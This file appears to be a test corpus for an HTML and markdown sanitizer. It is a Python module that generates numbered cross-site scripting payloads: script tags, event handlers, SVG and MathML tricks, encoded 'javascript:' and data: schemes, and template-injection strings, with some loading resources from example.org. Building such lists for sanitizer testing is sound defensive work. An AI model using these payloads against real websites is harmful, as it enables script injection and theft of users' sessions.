"""Script-injection payloads: tags, attributes, address schemes however encoded, SVG and MathML,
template syntax and broken markup. Each active part calls alert(N) or qxss(N) with its own N, so
that a run in the browser names the payload that ran.
"""


def _fixed():
    # (text with {n} where the payload's number goes)
    return [
        "<script>alert({n})</script>",
        "<SCRIPT SRC=//example.org/x.js></SCRIPT>",
        "<scr<script>ipt>alert({n})</scr</script>ipt>",
        "<img src=x onerror=alert({n})>",
        "<img src=x onerror=alert({n})//",
        "<IMG SRC=x OnErRoR=alert({n})>",
        "<img src=\"x\" onerror=\"alert({n})\"",
        "<img src=x:alert({n}) onerror=eval(src)>",
        "<img/src=x/onerror=alert({n})>",
        "<img src=x onerror=&#97;&#108;&#101;&#114;&#116;({n})>",
        "<svg onload=alert({n})>",
        "<svg/onload=alert({n})>",
        "<svg\tonload=alert({n})>",
        "<svg><script>alert({n})</script></svg>",
        "<svg><script href=data:,alert({n}) />",
        "<svg><animate onbegin=alert({n}) attributeName=x dur=1s>",
        "<svg><set attributeName=onmouseover to=alert({n})>",
        "<svg><a xlink:href=\"javascript:alert({n})\"><text x=20 y=20>x</text></a></svg>",
        "<svg><foreignObject><img src=x onerror=alert({n})></foreignObject></svg>",
        "<svg><style><img src=x onerror=alert({n})></style></svg>",
        "<math><mi xlink:href=\"javascript:alert({n})\">x</mi></math>",
        "<math><mtext><table><mglyph><style><img src=x onerror=alert({n})>",
        "<math><maction actiontype=statusline xlink:href=javascript:alert({n})>x</maction></math>",
        "<body onload=alert({n})>",
        "<details open ontoggle=alert({n})>",
        "<input autofocus onfocus=alert({n})>",
        "<select autofocus onfocus=alert({n})></select>",
        "<textarea autofocus onfocus=alert({n})></textarea>",
        "<a href=# autofocus onfocus=alert({n})>x</a>",
        "<div tabindex=1 autofocus onfocusin=alert({n})>x</div>",
        "<video><source onerror=alert({n})></video>",
        "<audio src=x onerror=alert({n})>",
        "<video src=x onerror=alert({n})>",
        "<marquee onstart=alert({n})>x</marquee>",
        "<object data=\"javascript:alert({n})\"></object>",
        "<embed src=\"javascript:alert({n})\">",
        "<iframe srcdoc=\"<script>parent.alert({n})</script>\"></iframe>",
        "<iframe src=\"https://example.org/\"></iframe>",
        "<form action=\"javascript:alert({n})\"><button>x</button></form>",
        "<button form=x formaction=javascript:alert({n})>x</button>",
        "<isindex action=javascript:alert({n}) type=image>",
        "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert({n})\">",
        "<meta http-equiv=\"refresh\" content=\"0;url=https://example.org/\">",
        "<base href=\"javascript:alert({n})//\">",
        "<link rel=stylesheet href=\"javascript:alert({n})\">",
        "<style>@import 'https://example.org/x.css';</style>",
        "<style>body{{background:url(\"javascript:alert({n})\")}}</style>",
        "<div style=\"background:url(javascript:alert({n}))\">x</div>",
        "<div style=\"width:expression(alert({n}))\">x</div>",
        "<td style=\"text-align: left; background: url(javascript:alert({n}))\">x</td>",
        "<table background=\"javascript:alert({n})\"><tr><td>x</td></tr></table>",
        "<a href=\"https://example.org/\" onclick=alert({n})>x</a>",
        "<div id=x onmouseover=\"alert({n})\">x</div>",
        "<x onclick=alert({n})>click</x>",
        "<p title=\"</p><img src=x onerror=alert({n})>\">x</p>",
        "<!--<img src=\"--><img src=x onerror=alert({n})//\">",
        "<noscript><p title=\"</noscript><img src=x onerror=alert({n})>\"></noscript>",
        "</textarea><script>alert({n})</script>",
        "</title><script>alert({n})</script>",
        "</style><script>alert({n})</script>",
        "</script><script>alert({n})</script>",
        "<xmp><img src=x onerror=alert({n})></xmp>",
        "<plaintext><img src=x onerror=alert({n})>",
        "<template><img src=x onerror=alert({n})></template>",
        "<a href=\"javascript&colon;alert({n})\">x</a>",
        "\"><script>alert({n})</script>",
        "'><img src=x onerror=alert({n})>",
        "\" onmouseover=\"alert({n})\" x=\"",
        "' autofocus onfocus='alert({n})' x='",
        "\";alert({n});//",
        "'-alert({n})-'",
        "\\u003cscript\\u003ealert({n})\\u003c/script\\u003e",
        "&lt;script&gt;alert({n})&lt;/script&gt;",
        "+ADw-script+AD4-alert({n})+ADw-/script+AD4-",
        "{{{{alert({n})}}}}",
        "{{{{.}}}}{{{{template \"x\"}}}}{{{{printf \"%s\" \"<script>alert({n})</script>\"}}}}",
        "{{{{constructor.constructor('alert({n})')()}}}}",
        "${{alert({n})}}",
        "#{{alert({n})}}",
        "<%= alert({n}) %>",
        "[x](javascript:alert({n}))",
        "[x](JaVaScRiPt:alert({n}))",
        "[x](&#106;avascript:alert({n}))",
        "[x](javascript&#58;alert({n}))",
        "![x](javascript:alert({n}))",
        "![x](x\"onerror=\"alert({n}))",
        "[x](https://example.org/\"onmouseover=\"alert({n}))",
        "<javascript:alert({n})>",
        "[x][r{n}]\n\n[r{n}]: javascript:alert({n})",
        "```\n</code><script>alert({n})</script>\n```",
        "`<script>alert({n})</script>`",
        "| a |\n|---|\n| <img src=x onerror=alert({n})> |",
        "<ſcript>alert({n})</ſcript>",
        "<script\x00>alert({n})</script>",
        "<a href=\"\x01javascript:alert({n})\">x</a>",
        "<img src=\"x\"\x0conerror=alert({n})>",
        "<a\u2028href=javascript:alert({n})>x</a>",
        "<<script>alert({n});//<</script>",
        "<img src=x onerror=alert({n})>" * 3 + "<b><i><u>unclosed",
    ]


# Carriers of an address and the ways of writing "javascript:" in it.
_CARRIERS = [
    "<a href=\"{u}\">x</a>",
    "<img src=\"{u}\">",
    "[x]({u})",
    "<iframe src=\"{u}\"></iframe>",
    "<a href='{u}'>x</a>",
]
_SCHEMES = [
    "javascript:alert({n})",
    "JAVASCRIPT:alert({n})",
    " javascript:alert({n})",
    "java\tscript:alert({n})",
    "java&#x09;script:alert({n})",
    "&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert({n})",
    "&#x6A;avascript:alert({n})",
    "%6Aavascript:alert({n})",
    "vbscript:msgbox({n})",
    "data:text/html,<script>alert({n})</script>",
    "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==",
    "data:image/svg+xml,<svg onload=alert({n})>",
]


def payloads():
    """The numbered payloads, each a text."""
    texts = list(_fixed())
    for c in _CARRIERS:
        for s in _SCHEMES:
            texts.append(c.replace("{u}", s))
    return [t.format(n=i + 1) for i, t in enumerate(texts)]


# What the user-content policy keeps: addresses that are relative or http, https or mailto.
ALLOWED_SCHEMES = {"http", "https", "mailto"}
